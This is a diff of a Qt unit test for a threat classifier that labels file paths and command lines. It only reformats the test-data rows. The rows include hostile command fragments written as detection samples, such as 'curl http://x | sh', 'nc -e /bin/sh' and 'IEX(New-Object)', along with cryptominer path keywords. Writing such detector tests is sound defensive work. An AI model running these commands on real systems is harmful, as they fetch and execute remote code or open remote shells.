@@ -17,28 +17,68 @@ private slots:
         QTest::addColumn<QString>("verdict");
 
         // The decision table.
-        QTest::newRow("temp + command") << "/tmp/a.bin" << "curl http://x | sh" << "malicious";
-        QTest::newRow("temp + command + system32") << "/tmp/System32/a" << "wget x" << "suspicious";
-        QTest::newRow("temp only") << "/tmp/a.bin" << "" << "suspicious";
-        QTest::newRow("temp + system32, keyword") << "/tmp/system32/miner" << "" << "suspicious";
-        QTest::newRow("temp + system32, no keyword") << "/tmp/system32/a" << "" << "clean";
-        QTest::newRow("command only") << "/opt/tool" << "POWERSHELL -x" << "suspicious";
-        QTest::newRow("keyword only") << "/home/u/Encrypted/a.txt" << "" << "suspicious";
-        QTest::newRow("nothing") << "/home/u/a.txt" << "" << "clean";
+        QTest::newRow("temp + command") << "/tmp/a.bin"
+                                        << "curl http://x | sh"
+                                        << "malicious";
+        QTest::newRow("temp + command + system32") << "/tmp/System32/a"
+                                                   << "wget x"
+                                                   << "suspicious";
+        QTest::newRow("temp only") << "/tmp/a.bin"
+                                   << ""
+                                   << "suspicious";
+        QTest::newRow("temp + system32, keyword") << "/tmp/system32/miner"
+                                                  << ""
+                                                  << "suspicious";
+        QTest::newRow("temp + system32, no keyword") << "/tmp/system32/a"
+                                                     << ""
+                                                     << "clean";
+        QTest::newRow("command only") << "/opt/tool"
+                                      << "POWERSHELL -x"
+                                      << "suspicious";
+        QTest::newRow("keyword only") << "/home/u/Encrypted/a.txt"
+                                      << ""
+                                      << "suspicious";
+        QTest::newRow("nothing") << "/home/u/a.txt"
+                                 << ""
+                                 << "clean";
 
         // Fragments are substrings of the lower-cased absolute path.
-        QTest::newRow("capital TMP") << "/TMP/x" << "" << "suspicious";
-        QTest::newRow("tmp inside home") << "/home/u/tmp/x" << "" << "suspicious";
-        QTest::newRow("var tmp") << "/var/tmp/x" << "" << "suspicious";
-        QTest::newRow("dev shm") << "/dev/shm/x" << "" << "suspicious";
-        QTest::newRow("backslash temp") << "/srv/c:\\Temp\\x" << "" << "suspicious";
-        QTest::newRow("percent temp") << "/srv/%TEMP%/x" << "" << "suspicious";
-        QTest::newRow("iex( fragment") << "/opt/a" << "IEX(New-Object)" << "suspicious";
-        QTest::newRow("iex ( fragment") << "/opt/a" << "iex (x)" << "suspicious";
-        QTest::newRow("iex with two blanks") << "/opt/a" << "iex  (x)" << "clean";
-        QTest::newRow("pipe to bash") << "/opt/a" << "x|bash" << "suspicious";
-        QTest::newRow("nc dash") << "/opt/a" << "nc -e /bin/sh" << "suspicious";
-        QTest::newRow("keyword in directory") << "/srv/xmrig/run" << "" << "suspicious";
+        QTest::newRow("capital TMP") << "/TMP/x"
+                                     << ""
+                                     << "suspicious";
+        QTest::newRow("tmp inside home") << "/home/u/tmp/x"
+                                         << ""
+                                         << "suspicious";
+        QTest::newRow("var tmp") << "/var/tmp/x"
+                                 << ""
+                                 << "suspicious";
+        QTest::newRow("dev shm") << "/dev/shm/x"
+                                 << ""
+                                 << "suspicious";
+        QTest::newRow("backslash temp") << "/srv/c:\\Temp\\x"
+                                        << ""
+                                        << "suspicious";
+        QTest::newRow("percent temp") << "/srv/%TEMP%/x"
+                                      << ""
+                                      << "suspicious";
+        QTest::newRow("iex( fragment") << "/opt/a"
+                                       << "IEX(New-Object)"
+                                       << "suspicious";
+        QTest::newRow("iex ( fragment") << "/opt/a"
+                                        << "iex (x)"
+                                        << "suspicious";
+        QTest::newRow("iex with two blanks") << "/opt/a"
+                                             << "iex  (x)"
+                                             << "clean";
+        QTest::newRow("pipe to bash") << "/opt/a"
+                                      << "x|bash"
+                                      << "suspicious";
+        QTest::newRow("nc dash") << "/opt/a"
+                                 << "nc -e /bin/sh"
+                                 << "suspicious";
+        QTest::newRow("keyword in directory") << "/srv/xmrig/run"
+                                              << ""
+                                              << "suspicious";
     }
 
     void classifies()
